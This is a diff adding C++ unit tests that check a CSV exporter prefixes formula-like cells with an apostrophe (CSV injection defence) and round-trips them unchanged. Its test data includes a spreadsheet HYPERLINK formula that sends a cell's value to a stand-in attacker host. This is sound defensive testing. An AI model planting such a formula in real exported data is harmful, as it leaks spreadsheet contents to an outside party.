@@ -1,5 +1,6 @@
 #include "csv/CsvExchange.h"
 
+#include "csv/CsvText.h"
 #include "model/ContractRecord.h"
 #include "support/TempFolder.h"
 
@@ -70,6 +71,73 @@ TEST(CsvExport, RoundTripKeepsHostileValues) {
     EXPECT_EQ(plan.lines, original);
     EXPECT_TRUE(plan.problems.isEmpty());
     EXPECT_TRUE(plan.unknownColumns.isEmpty());
+}
+
+// Cells a spreadsheet would take as formulas get an apostrophe; numbers and phone numbers do not.
+TEST(CsvExport, CellsThatStartLikeFormulasAreGuarded) {
+    const struct {
+        QString cell;
+        bool guarded;
+    } cases[] = {
+        {u"=1+1"_s, true},
+        {u"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")"_s, true},
+        {u"@SUM(A1)"_s, true},
+        {u"\tTab"_s, true},
+        {u"\rCR"_s, true},
+        {u"-2-3"_s, true},
+        {u"+1-1"_s, true},
+        {u"-1/2"_s, true},
+        {u"+"_s, true},
+        {u"-"_s, true},
+        {u"'=1"_s, true},
+        {u"''+1+1"_s, true},
+        {u"+49 30 123456"_s, false},
+        {u"+49/30/1234"_s, false},
+        {u"+49 (0)30 123-45"_s, false},
+        {u"-12,50"_s, false},
+        {u"+3.5"_s, false},
+        {u"42"_s, false},
+        {u"'"_s, false},
+        {u"'Zitat"_s, false},
+        {u"a=b"_s, false},
+        {u""_s, false},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(CsvText::needsFormulaGuard(c.cell), c.guarded) << c.cell.toStdString();
+        const QString written = CsvText::guardedCell(c.cell);
+        EXPECT_EQ(written, c.guarded ? u'\'' + c.cell : c.cell);
+        EXPECT_EQ(CsvText::unguardedCell(written), c.cell) << c.cell.toStdString();
+    }
+}
+
+// A round trip through the program's own export and import loses nothing, also for cells that
+// begin like formulas or with the apostrophes that guard them; the file's bytes, the decoded
+// lines and quoted fields take the same rule.
+TEST(CsvExport, GuardedCellsComeBackUnchanged) {
+    const QStringList original{
+        lineOf({{ContractField::Company, u"=HYPERLINK(\"http://evil.example\";\"x\")"_s},
+                {ContractField::ContractNo, u"-2-3"_s},
+                {ContractField::Phone, u"+49 30 123456"_s},
+                {ContractField::YearlyCost, u"-12,50"_s}}),
+        lineOf({{ContractField::Company, u"'=1+1"_s},
+                {ContractField::Street, u"''@x"_s},
+                {ContractField::ExtraInfo, u"'normal"_s}}),
+        lineOf({{ContractField::Company, u"@Firma"_s}, {ContractField::ContractType, u"+1-1"_s}}),
+    };
+    for (const LineStore& lines :
+         {LineStore::fromLines(original), LineStore::fromBytes(LineStore::fromLines(original)
+                                                                   .encode())}) {
+        const QByteArray csv = CsvExchange::exportContracts(lines);
+        const QList<QByteArray> rows = csv.split('\n');
+        EXPECT_TRUE(rows[1].startsWith("\"'=HYPERLINK(") || rows[1].startsWith("'=HYPERLINK("))
+            << rows[1].toStdString();
+        EXPECT_TRUE(rows[1].contains(";'-2-3;")) << rows[1].toStdString();
+        EXPECT_TRUE(rows[1].contains(";+49 30 123456;")) << rows[1].toStdString();
+        EXPECT_TRUE(rows[2].startsWith("''=1+1;")) << rows[2].toStdString();
+        EXPECT_TRUE(rows[3].startsWith("'@Firma;")) << rows[3].toStdString();
+        const Plan plan = planOf(csv);
+        EXPECT_EQ(plan.lines, original);
+    }
 }
 
 // A contract file as read (its Windows-1252 bytes turned into UTF-8 directly) and the same lines
